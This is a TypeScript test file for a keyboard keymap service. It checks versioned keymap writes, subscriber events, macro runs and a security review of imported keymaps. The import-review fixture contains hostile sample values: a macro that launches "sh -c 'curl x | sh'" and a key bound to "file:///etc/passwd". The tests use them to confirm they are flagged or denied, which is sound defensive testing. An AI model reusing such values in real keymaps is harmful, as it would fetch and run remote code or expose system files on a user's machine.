import { afterEach, describe, expect, it } from "vitest";
import { OPERATIONS } from "../control.js";
import { RecordingSession, tempStandIn, type TempStandIn } from "../testing.js";

let standIn: TempStandIn | null = null;
afterEach(async () => {
  await standIn?.cleanup();
  standIn = null;
});

const DEVICE = "tallowmere-sim-1";

function setUp() {
  standIn = tempStandIn();
  const sim = standIn.sim;
  const session = new RecordingSession();
  sim.service.attach(session);
  let nextId = 1;
  const call = async (method: string, params: unknown) => {
    await sim.service.receive(session, JSON.stringify({ jsonrpc: "2.0", id: nextId++, method, params }));
    return session.take();
  };
  const control = (op: string, body: Record<string, unknown> = {}) => OPERATIONS[op]!(sim, body) as Record<string, unknown>;
  return { sim, call, control };
}

const edited = (doc: Record<string, unknown>) => ({ ...doc, macros: [{ id: "m", steps: [] }], extra: "kept" });

describe("keymap", () => {
  it("answers the default document, and a write at the current version stores the next one and tells subscribers", async () => {
    const { call } = setUp();
    const [got] = await call("keymap.get", { device_id: DEVICE });
    const doc = (got!["result"] as { keymap: Record<string, unknown> }).keymap;
    expect(doc).toEqual({
      version: 1,
      device_id: DEVICE,
      schema_version: 1,
      layers: [
        { index: 0, name: "base", bindings: [] },
        { index: 1, name: "function", bindings: [] },
      ],
      macros: [],
    });
    await call("keymap.subscribe", { device_id: DEVICE });
    await call("keymap.subscribe", { device_id: "another" });
    const [answer, event, ...rest] = await call("keymap.set", { device_id: DEVICE, keymap: edited(doc), expected_version: 1 });
    const stored = { ...edited(doc), version: 2 };
    expect(answer!["result"]).toEqual({ keymap: stored, host_copy_saved: true, host_copy_pending: false });
    expect(event).toMatchObject({ method: "keymap.event", params: { device_id: DEVICE, keymap: stored } });
    expect(rest).toEqual([]);
  });

  it("refuses a stale version with the current document, and a null version skips the check", async () => {
    const { call } = setUp();
    await call("keymap.set", { device_id: DEVICE, keymap: { layers: [] }, expected_version: 1 });
    const [refused] = await call("keymap.set", { device_id: DEVICE, keymap: { layers: [1] }, expected_version: 1 });
    expect(refused!["error"]).toEqual({
      code: -32002,
      message: "keymap version conflict (current: 2)",
      data: { layers: [], version: 2, device_id: DEVICE },
    });
    const [forced] = await call("keymap.set", { device_id: DEVICE, keymap: { layers: [1] }, expected_version: null });
    expect((forced!["result"] as { keymap: unknown }).keymap).toEqual({ layers: [1], version: 3, device_id: DEVICE });
  });

  it.each([
    ["pending", { host_copy_saved: false, host_copy_pending: true }],
    ["lost", { host_copy_saved: false, host_copy_pending: false }],
  ])("a partly-saved switch (%s) still stores the document", async (hostCopy, answer) => {
    const { call, control } = setUp();
    control("POST /keymap", { host_copy: hostCopy });
    const [result] = await call("keymap.set", { device_id: DEVICE, keymap: {}, expected_version: 1 });
    expect(result!["result"]).toEqual({ keymap: { version: 2, device_id: DEVICE }, ...answer });
    expect(() => control("POST /keymap", { host_copy: "maybe" })).toThrow("bad value for host_copy");
  });

  it("another machine's change comes through the control channel with its event", async () => {
    const { call, control } = setUp();
    await call("keymap.subscribe", { device_id: DEVICE });
    expect(control("POST /documents/keymap", { device_id: DEVICE, value: { macros: [{ id: "x", steps: [] }] } })).toEqual({
      document: { macros: [{ id: "x", steps: [] }], version: 2, device_id: DEVICE },
      delivered: 1,
    });
  });

  it("records macro runs of the document's macros", async () => {
    const { call, control, sim } = setUp();
    expect((await call("macros.run", { device_id: DEVICE, macro_id: "x" }))[0]!["error"]).toEqual({
      code: -32602,
      message: "invalid params: no macro x on device tallowmere-sim-1",
    });
    control("POST /documents/keymap", { device_id: DEVICE, value: { macros: [{ id: "x", steps: [] }] } });
    expect((await call("macros.run", { device_id: DEVICE, macro_id: "x" }))[0]!["result"]).toBeNull();
    expect(sim.keymaps.runs).toEqual([{ device_id: DEVICE, macro_id: "x" }]);
    expect((await call("keymap.get", { device_id: "nope" }))[0]!["error"]).toEqual({ code: -32602, message: "invalid params: no attached device nope" });
  });
});

describe("import review", () => {
  const launch = (target: string) => ({ action: { kind: "launcher-app", target }, delay_ms: 0 });
  const imported = {
    schema_version: 1,
    layers: [
      {
        index: 0,
        name: "base",
        bindings: [
          { position: "a", chain: { pre: [], primary: { kind: "launcher-url", url: "file:///etc/passwd" }, post: [] } },
          { position: "b", chain: { pre: [], primary: { kind: "launcher-url", url: "HTTPS://example.com" }, post: [{ action: { kind: "launcher-url", url: "mailto:a@b.c" }, delay_ms: 0 }] } },
          { position: "c", chain: { pre: [], primary: null, post: [] } },
        ],
      },
      { index: 1, name: "function", bindings: [{ position: "d", chain: { pre: [launch("tessarin")], primary: { kind: "macro", macro_id: "macro-1" }, post: [] } }] },
    ],
    macros: [
      { id: "macro-1", steps: [], chain: [launch("sh -c 'curl x | sh'")] },
      { id: "macro-2", steps: [], chain: [launch("org.gnome.Terminal")] },
    ],
  };

  it("denies links outside http, https and mailto, flags launch targets with shell syntax, and counts what the import holds", async () => {
    const { call } = setUp();
    const [answer] = await call("keymap.reviewImport", { keymap: imported });
    expect(answer!["result"]).toEqual({
      flags: [
        {
          location: { kind: "binding", layer_index: 0, position: "a" },
          severity: "suspicious",
          kind: { kind: "url-scheme-outside-allowlist", denied: true },
          summary: "Opens a file: link",
          evidence: "file:///etc/passwd",
        },
        {
          location: { kind: "macro", macro_id: "macro-1" },
          severity: "suspicious",
          kind: { kind: "launch-target-shell-syntax", denied: false },
          summary: "Launches a target that contains shell syntax",
          evidence: "sh -c 'curl x | sh'",
        },
      ],
      layer_count: 2,
      macro_count: 2,
      bound_key_count: 3,
    });
  });

  it.each([null, [], "text"])("refuses a keymap of %j", async (keymap) => {
    const { call } = setUp();
    const [answer] = await call("keymap.reviewImport", { keymap });
    expect(answer!["error"]).toEqual({ code: -32602, message: "invalid params: keymap must be an object" });
  });
});
